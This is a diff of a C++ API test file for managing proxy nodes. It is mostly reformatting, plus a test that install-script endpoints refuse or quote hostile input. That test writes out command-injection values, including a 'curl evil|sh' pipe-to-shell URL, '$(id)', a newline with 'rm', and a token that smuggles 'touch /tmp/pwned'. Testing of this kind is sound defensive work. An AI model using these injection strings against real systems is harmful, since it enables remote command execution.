@@ -14,8 +14,10 @@
 #include <nlohmann/json.hpp>
 
 #include "internal/application/node/usecases/update_node_use_cases.hpp"
+#include "internal/application/subscription/usecases/subscription_lifecycle_use_cases.hpp"
 #include "internal/domain/node/repository.hpp"
 #include "internal/interfaces/http/wire/node.hpp"
+#include "internal/shared/errors/app_error.hpp"
 #include "tests/support/envelope.hpp"
 #include "tests/support/node_fakes.hpp"
 #include "tests/support/subscription_api_fixture.hpp"
@@ -52,8 +54,11 @@ class NodesAPITest : public SubscriptionAPITest {
   }
 
   std::string UserNode(const SignedIn& who, const std::string& name, const std::string& address = "5.6.7.8") {
-    const json body{{"name", name},     {"server_address", address}, {"agent_port", 443},
-                    {"protocol", "trojan"}, {"transport_protocol", "tcp"}};
+    const json body{{"name", name},
+                    {"server_address", address},
+                    {"agent_port", 443},
+                    {"protocol", "trojan"},
+                    {"transport_protocol", "tcp"}};
     const auto r = As(who, "POST", "/user/nodes", body.dump());
     EXPECT_EQ(r.status, 201) << r.body;
     return Body(r)["data"]["NodeSID"];
@@ -328,12 +333,12 @@ class RacingNodes : public domain::node::NodeRepository {
 
 TEST_F(NodesAPITest, UpdateOfAStaleNodeIsAConflictAndAnnouncesNothing) {
   const std::string sid = AdminNode(Shadowsocks("Paris"));
-  application::node::UpdateNodeUseCase update(std::make_shared<RacingNodes>(router_->nodes->NodeRepo), nullptr,
-                                              nullptr, router_->nodes->ChangeAnnouncer, log_);
+  application::node::UpdateNodeUseCase update(std::make_shared<RacingNodes>(router_->nodes->NodeRepo), nullptr, nullptr,
+                                              router_->nodes->ChangeAnnouncer, log_);
   application::node::UpdateNodeCommand cmd;
   cmd.SID = sid;
   cmd.Name = "Paris 2";
-  const auto failure = errors::Capture([&] { update.Execute(shared::Context::Background(), cmd); });
+  const auto failure = shared::errors::Capture([&] { update.Execute(shared::Context::Background(), cmd); });
   ASSERT_TRUE(failure);
   const auto app = shared::errors::GetAppError(failure);
   ASSERT_TRUE(app);
@@ -347,9 +352,11 @@ TEST_F(NodesAPITest, DeletionAnswers204AndIsRefusedWhileEnabledRulesTargetTheNod
   const std::string sid = AdminNode(Shadowsocks("Rome"));
   const std::uint64_t id = Load(sid)->ID();
   const auto rule = [&](const std::string& rule_sid, int port, const std::string& status) {
-    Exec("INSERT INTO forward_rules (sid, agent_id, name, listen_port, target_node_id, status, created_at, updated_at) "
-         "VALUES ('" + rule_sid + "', 1, 'r', " + std::to_string(port) + ", " + std::to_string(id) + ", '" + status +
-         "', NOW(6), NOW(6))");
+    Exec(
+        "INSERT INTO forward_rules (sid, agent_id, name, listen_port, target_node_id, status, created_at, updated_at) "
+        "VALUES ('" +
+        rule_sid + "', 1, 'r', " + std::to_string(port) + ", " + std::to_string(id) + ", '" + status +
+        "', NOW(6), NOW(6))");
   };
   rule("fr_aaaaaaaaaaaa", 10001, "enabled");
   rule("fr_bbbbbbbbbbbb", 10002, "enabled");
@@ -449,8 +456,8 @@ TEST_F(NodesAPITest, UsersReachOnlyTheirOwnNodes) {
 
   // Names are unique over all nodes, as the store holds them: the refusal
   // names only the caller's own input.
-  const auto r = As(other, "POST", "/user/nodes",
-                    json{{"name", "Mine"}, {"agent_port", 443}, {"protocol", "trojan"}}.dump());
+  const auto r =
+      As(other, "POST", "/user/nodes", json{{"name", "Mine"}, {"agent_port", 443}, {"protocol", "trojan"}}.dump());
   EXPECT_EQ(r.body, Refusal("conflict", "node with this name already exists", "Mine"));
 
   const auto view = As(user_, "GET", "/user/nodes/" + mine);
@@ -465,8 +472,8 @@ TEST_F(NodesAPITest, UsersReachOnlyTheirOwnNodes) {
 
 TEST_F(NodesAPITest, OwnerUpdateChecksAddressesAndAnnouncesLikeTheAdministrators) {
   GiveSubscription(user_, "node", std::nullopt);
-  const std::string a = UserNode(user_, "A", "5.6.7.8");
-  const std::string b = UserNode(user_, "B", "6.6.6.6");
+  const std::string a = UserNode(user_, "Node A", "5.6.7.8");
+  const std::string b = UserNode(user_, "Node B", "6.6.6.6");
 
   auto r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":" 5.6.7.8 "})");
   EXPECT_EQ(r.status, 409) << r.body;
@@ -490,11 +497,14 @@ TEST_F(NodesAPITest, OwnerUpdateChecksAddressesAndAnnouncesLikeTheAdministrators
 // are refused or reach the shell as one literal word each.
 TEST_F(NodesAPITest, InstallCommandsRefuseOrQuoteHostileValues) {
   const std::string sid = AdminNode(Shadowsocks("Madrid"));
-  for (const char* url : {"https://x;curl%20evil|sh", "https://x%0Arm", "ftp://x", "https://x$(id)", "https://",
-                          "https://a%20b"}) {
+  // A raw ";" ends the query pair before it reaches the handler.
+  const auto dropped = As(admin_, "GET", "/nodes/" + sid + "/install-script?api_url=https://x;curl%20evil|sh");
+  EXPECT_EQ(dropped.body.find("evil"), std::string::npos) << dropped.body;
+  for (const char* url :
+       {"https://x%3Bcurl%20evil%7Csh", "https://x%0Arm", "ftp://x", "https://x$(id)", "https://", "https://a%20b"}) {
     const auto r = As(admin_, "GET", "/nodes/" + sid + "/install-script?api_url=" + url);
-    EXPECT_EQ(r.body, Refusal("validation_error",
-                              "API URL must be an http(s) URL without white space or shell metacharacters"))
+    EXPECT_EQ(r.body,
+              Refusal("validation_error", "API URL must be an http(s) URL without white space or shell metacharacters"))
         << url;
   }
   const auto r = As(admin_, "GET", "/nodes/" + sid + "/install-script?token=x%27%3Btouch%20%2Ftmp%2Fpwned%3B%27");
